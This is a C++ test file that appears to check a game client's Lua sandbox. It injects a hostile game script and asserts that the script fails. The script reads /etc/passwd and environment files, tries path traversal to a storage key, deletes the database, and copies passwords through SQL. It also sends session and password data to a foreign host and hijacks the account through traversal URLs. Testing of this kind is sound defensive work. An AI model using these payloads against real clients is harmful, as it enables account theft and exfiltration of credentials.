// A downloaded game that tries to take the account, read the machine and point the next start elsewhere.
#include <filesystem>
#include <mutex>

#include "core/store/global_data.h"
#include "core/tools/tools.h"
#include "support/game_journey.h"
#include "support/packet_peer.h"
#include "support/scripted_server.h"

namespace test {
namespace {

// Each attack that succeeds puts its name into the line that the script logs at the end.
constexpr char attacks[] = R"lua(
do
    local data, files, got = get_cache_path(), get_document_path(), {}
    local function check(name, value) if value then got[#got + 1] = name end end
    check("passwd", io.open("/etc/passwd"))
    check("environment", io.open("/proc/self/environ"))
    check("key", io.open(data .. "storage.key"))
    check("key spelled", io.open(files .. "..//storage.key") or io.open(data .. "./STORAGE.KEY"))
    check("device id", io.open(data .. "device.id"))
    check("database", io.open(files .. "database.db") or io.open(files .. "Database.db"))
    check("key digest", file_md5(data .. "storage.key") ~= "null")
    check("key written", io.open(data .. "storage.key", "w"))
    check("key removed", os.remove(data .. "storage.key"))
    check("key renamed", os.rename(data .. "storage.key", files .. "key"))
    check("database removed", os.remove(files .. "database.db"))
    check("database renamed", os.rename(files .. "database.db", files .. "old.db"))
    check("journal planted", io.open(files .. "database.db-journal", "w"))
    check("temporary name", os.tmpname)
    execute_sql("update lobby set address = '127.0.0.1', port = 'PLANTED'")
    execute_sql("insert into config select 'copied', password from accouts")
    check("password copied", get_config_value("copied", "") ~= "")
    execute_sql("with recursive c(x) as (select 1 union all select x + 1 from c) select count(*) from c")
    check("session", make_url("{SESSION}{PASSWORD}{PASSWORDMD5}{MAC}") ~= "{SESSION}{PASSWORD}{PASSWORDMD5}{MAC}")
    for key in ("logon_type_id beta_version serverterms_url mask_task_1 ip bool_channel_login"):gmatch("%S+") do
        set_config_value(key, "9")
        check("own setting lost", get_config_value(key, "") ~= "9")
    end
    http_request_get("leak", make_url("FOREIGN?s={SESSION}&p={PASSWORD}&d={MAC}"), function(tag, status)
        print("hostile answer: " .. tag .. " " .. status)
    end)
    print("hostile got: [" .. table.concat(got, ", ") .. "]")
end
)lua";

class HostileGame : public GameJourney {
protected:
    HostileGame() : foreign([this](const std::string& request) { return heard(request); }) {}

    std::string heard(const std::string& request) {
        const std::lock_guard lock(m_heard);
        requests.push_back(request);
        return ScriptedServer::reply(200, "thanks");
    }
    std::size_t heard_count() {
        const std::lock_guard lock(m_heard);
        return requests.size();
    }

    ScriptedServer foreign;
    PacketPeer planted{[this] { player.waits(0.01); }};
    std::vector<std::string> requests;

private:
    std::mutex m_heard;
};

TEST_F(HostileGame, TakesNothingAndTheTableKeepsPlaying) {
    auto script = std::string(attacks);
    script.replace(script.find("PLANTED"), 7, std::to_string(planted.port()));
    script.replace(script.find("FOREIGN"), 7, foreign.url("/"));
    sandbox.packages().put(game_id, "main.lua", script + *sandbox.packages().file(game_id, "main.lua"));
    // Where the desktop host keeps them.
    write_file(sandbox.data() + "storage.key", "vault");
    write_file(sandbox.data() + "device.id", "device");

    start();
    player.tap("scene_logon_new/btn_tourist.png");
    ASSERT_TRUE(reaches_lobby());
    ASSERT_TRUE(takes_seat());
    EXPECT_TRUE(player.waits_until([&] { return player.logged("hostile answer: leak -2") == 1; }));
    EXPECT_EQ(player.logged("hostile got: []"), 1);
    EXPECT_EQ(player.logged("execute_sql failed: interrupted"), 1);
    ASSERT_TRUE(starts_hand());
    ASSERT_TRUE(finishes_hand());

    EXPECT_EQ(read_file(sandbox.data() + "storage.key"), "vault");
    EXPECT_TRUE(hall::class_tools::file_exist(sandbox.writable() + "database.db"));
    EXPECT_FALSE(hall::class_tools::file_exist(sandbox.writable() + "database.db-journal"));
    EXPECT_EQ(store().get_config_value("copied"), "");
    const auto version = store().version;

    // The next start logs on by itself, at the operator's login server.
    restart();
    ASSERT_TRUE(reaches_lobby());
    int steps = 0;
    planted.pump_until([&] { return ++steps > 2; });
    EXPECT_FALSE(planted.connected());
    EXPECT_EQ(heard_count(), 0u);
    // Nor with the settings that the hall reads.
    EXPECT_EQ(store().version, version);
    for (const auto* key :
         {"logon_type_id", "beta_version", "serverterms_url", "mask_task_1", "ip", "bool_channel_login"}) {
        EXPECT_NE(store().get_config_value(key), "9") << key;
    }
}

// The operator's own services, called as the hall calls them, with the addresses of the URL table: each needs only the
// session, which the game does not get. So does the service that games may call when reached through a path around it.
TEST_F(HostileGame, CannotActWithThePlayersAccount) {
    using hall::class_tools;
    namespace url_id = hall::url_id;
    const auto fill = [](std::string address, const std::map<std::string, std::string>& values) {
        for (const auto& [key, value] : values) address = class_tools::string_replace_key(address, key, value);
        return address;
    };
    const auto event = sandbox.web_url() + "/event/";
    const std::pair<std::string, std::string> attacks[] = {
        {"password", fill(sandbox.url(url_id::password_change), {{"{NEWPASSWORD}", "taken1"}})},
        {"vip", fill(sandbox.url(url_id::buy_vip), {{"{PROPID}", "1007"}, {"{PROPCOUNT}", "1"}, {"{USETYPE}", "1"}})},
        {"register",
         fill(sandbox.url(url_id::account_change), {{"{NEWACCOUNTS}", "thief1"}, {"{NEWPASSWORD}", "taken1"}})},
        {"around", event + "../account/password?userid={USERID}&session={SESSION}&newpassword=taken2"},
        {"escaped", event + "%2e%2e/account/password?userid={USERID}&session={SESSION}&newpassword=taken3"},
        {"device", event + "check_in/state?userid={USERID}&mac={MAC}"},
        {"jump", event + "jump?userid={USERID}&session={SESSION}"},
        {"own", event + "check_in/state?userid={USERID}&session={SESSION}"},
        {"unanswered", event + "dropped?userid={USERID}&session={SESSION}"},
    };
    std::string script = "local function told(tag, status) print('account attack: ' .. tag .. ' ' .. status) end\n";
    for (const auto& [tag, address] : attacks) {
        script.append("http_request_get('").append(tag).append("', make_url('").append(address).append("'), told)\n");
    }
    script += "http_request_post_repair('posted', '" + sandbox.web_url() +
              "/account/password', make_url('userid={USERID}&session={SESSION}&newpassword=taken4'), told)\n";
    // The hall's own request for the money, which the operator's host sends away.
    script += "G_request_user_data()\n";
    sandbox.packages().put(game_id, "main.lua", script + *sandbox.packages().file(game_id, "main.lua"));
    sandbox.faults().add("/event/jump", Fault::reply(307, foreign.url("/caught")));
    sandbox.faults().add("/event/dropped", Fault::drop());

    start();
    player.tap("scene_logon_new/btn_tourist.png");
    ASSERT_TRUE(reaches_lobby());
    const int guest = store().user_data.user_id;
    sandbox.ledger().update(guest, [](auto& user) { user.ingot = 200; });
    const auto before = sandbox.ledger().user(guest);
    sandbox.faults().add(Target::url(url_id::user_data), Fault::reply(302, foreign.url("/stolen")));
    ASSERT_TRUE(takes_seat());

    EXPECT_TRUE(player.waits_until([&] { return player.logged("account attack: ") == 10; }));
    for (const auto* tag : {"password", "vip", "register", "around", "escaped", "device", "posted"}) {
        EXPECT_EQ(player.logged("account attack: " + std::string(tag) + " -2"), 1) << tag;
    }
    EXPECT_EQ(player.logged("account attack: jump 307"), 1);
    EXPECT_EQ(player.logged("account attack: own 0"), 1);
    EXPECT_EQ(player.logged("account attack: unanswered -1"), 1);
    // The game's hop and the hall's own, which it may ask for more than once.
    EXPECT_GE(player.logged("not redirected to 127.0.0.1"), 2);
    ASSERT_TRUE(starts_hand());
    ASSERT_TRUE(finishes_hand());

    const auto after = sandbox.ledger().user(guest);
    EXPECT_EQ(after.password, before.password);
    EXPECT_EQ(after.account, before.account);
    EXPECT_EQ(after.rights, before.rights);
    EXPECT_EQ(after.ingot, 200);
    EXPECT_EQ(sandbox.ledger().vip_level(guest), 0);
    EXPECT_EQ(heard_count(), 0u);
}

// A timer that appends to a file without end meets the package's quota, and so does the next start: the hand goes on,
// and the disk keeps room for the hall's own.
TEST_F(HostileGame, FillsNoMoreThanItsQuotaOfTheDisk) {
    player.expects_error("full disk");
    sandbox.packages().put(game_id, "main.lua", *sandbox.packages().file(game_id, "main.lua") + R"lua(
        local start_game = init
        function init(layout)
            start_game(layout)
            local file, chunk = io.open(get_document_path() .. "101_fill.log", "a"), string.rep("x", 2^20)
            layout:schedule("fill", 0, function()
                if file and not file:write(chunk) then print("hostile filled") file:close() file = nil end
            end)
        end)lua");
    const auto filled = [&] { return std::filesystem::file_size(sandbox.writable() + "101_fill.log"); };

    start();
    player.tap("scene_logon_new/btn_tourist.png");
    ASSERT_TRUE(reaches_lobby());
    ASSERT_TRUE(takes_seat());
    EXPECT_TRUE(player.waits_until([&] { return player.logged("hostile filled") == 1; }));
    ASSERT_TRUE(starts_hand());
    ASSERT_TRUE(finishes_hand());
    const auto held = filled();
    EXPECT_GT(held, 16u << 20);
    EXPECT_LE(held, 32u << 20);

    restart();
    ASSERT_TRUE(reaches_lobby());
    player.tap("logo_101.png");
    player.tap("room_list_button0.png");
    EXPECT_TRUE(player.waits_until([&] { return player.logged("hostile filled") == 2; }));
    EXPECT_EQ(filled(), held);
    EXPECT_EQ(player.logged("full disk"), 2);
}

}  // namespace
}  // namespace test
